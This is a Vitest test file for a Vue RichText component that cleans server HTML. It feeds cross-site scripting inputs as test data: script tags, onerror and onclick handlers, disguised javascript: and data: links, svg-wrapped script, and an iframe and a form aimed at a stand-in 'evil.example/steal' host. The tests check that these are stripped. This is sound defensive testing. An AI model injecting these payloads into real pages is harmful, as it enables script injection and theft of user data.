import { describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import { router } from '@/shell/router'
import RichText from './RichText.vue'

// Server markup is hostile until proven otherwise: what the component draws must hold
// nothing that runs, nothing that leaves the app, and all of the safe text.

function draw(html: string) {
  const wrapper = mount(RichText, { props: { html }, attachTo: document.body })
  return { wrapper, box: wrapper.element as HTMLElement }
}

/** Everything in the drawn markup that could run script, post data or leave the app. */
function dangers(box: HTMLElement): string[] {
  const found: string[] = []
  for (const element of Array.from(box.querySelectorAll('*'))) {
    const tag = element.tagName.toLowerCase()
    if (['script', 'style', 'iframe', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'svg', 'math'].includes(tag))
      found.push(`<${tag}>`)
    for (const attribute of Array.from(element.attributes)) {
      if (attribute.name.startsWith('on')) found.push(`${tag} ${attribute.name}`)
      if (['href', 'src', 'action', 'formaction', 'xlink:href'].includes(attribute.name) && /^\s*(javascript|data|vbscript):/i.test(attribute.value))
        found.push(`${tag} ${attribute.name}=${attribute.value}`)
    }
  }
  return found
}

describe('server markup', () => {
  it.each([
    ['a script', '<p>前言</p><script>window.hacked = 1</script><p>正文</p>', ['前言', '正文']],
    ['a picture with onerror', '<p>图片说明</p><img src="x.png" onerror="window.hacked = 1">', ['图片说明']],
    ['a javascript: link', '<a href="javascript:window.hacked=1">点我领取补贴</a>', ['点我领取补贴']],
    ['a disguised " JaVaScRiPt:" link', '<a href=" JaVaScRiPt:window.hacked=1">查看详情</a>', ['查看详情']],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">下载附件</a>', ['下载附件']],
    ['a frame', '<p>视频如下</p><iframe src="https://evil.example/"></iframe>', ['视频如下']],
    ['a form', '<form action="https://evil.example/steal"><label>手机号</label><input name="mobile"><button>提交</button></form>', ['手机号']],
    ['a script inside vector markup', '<p>示意图</p><svg><script>window.hacked = 1</script><circle r="4"/></svg>', ['示意图']],
    ['a style sheet', '<p>通知全文</p><style>body { display: none }</style>', ['通知全文']],
    ['a link with onclick', '<a href="https://news.example/a" onclick="window.hacked = 1">原文链接</a>', ['原文链接']],
    ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf"><p>附件说明</p>', ['附件说明']],
  ])('%s: nothing dangerous stays, the safe text does', (_case, html, texts) => {
    const { box } = draw(html)
    expect(dangers(box)).toEqual([])
    for (const text of texts) expect(box.textContent).toContain(text)
    expect((window as { hacked?: unknown }).hacked).toBeUndefined()
  })

  it('keeps formatting, lists, tables, style attributes and pictures', () => {
    const { box } = draw(
      '<h3>补贴标准</h3><p style="color: red"><strong>每亩</strong><em>80元</em></p><ul><li>青稞</li></ul>' +
        '<table><tr><td>牦牛</td></tr></table><img src="https://img.example/yak.jpg" alt="">',
    )
    expect(box.querySelector('h3')?.textContent).toBe('补贴标准')
    expect(box.querySelector('p')?.getAttribute('style')).toBe('color: red')
    expect(box.querySelectorAll('strong, em, ul li, table td')).toHaveLength(4)
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://img.example/yak.jpg')
  })

  it('a kept link carries its rel, loses its target and opens in the in-app web view through one function', async () => {
    const push = vi.spyOn(router, 'push').mockResolvedValue(undefined)
    const { wrapper, box } = draw('<p>详见<a href="https://www.example.org/policy/1" target="_blank"> 政策原文 </a></p>')
    const link = box.querySelector('a')!
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
    expect(link.hasAttribute('target')).toBe(false)
    const open = vi.spyOn(window, 'open')
    await wrapper.find('a').trigger('click')
    expect(push).toHaveBeenCalledWith({ path: '/iframe', query: { url: 'https://www.example.org/policy/1', name: '政策原文' } })
    expect(open).not.toHaveBeenCalled()
  })

  it.each([
    ['a relative address', '/#/my'],
    ['a page of the app itself', `${window.location.origin}/#/setting`],
    ['a mail address', 'mailto:a@example.org'],
  ])('a link to %s becomes its text and opens nothing', async (_case, href) => {
    const push = vi.spyOn(router, 'push').mockResolvedValue(undefined)
    const { wrapper, box } = draw(`<p>请<a href="${href}"><b>点击这里</b></a></p>`)
    expect(box.querySelector('a')).toBeNull()
    expect(box.querySelector('b')?.textContent).toBe('点击这里')
    await wrapper.find('b').trigger('click')
    expect(push).not.toHaveBeenCalled()
  })
})
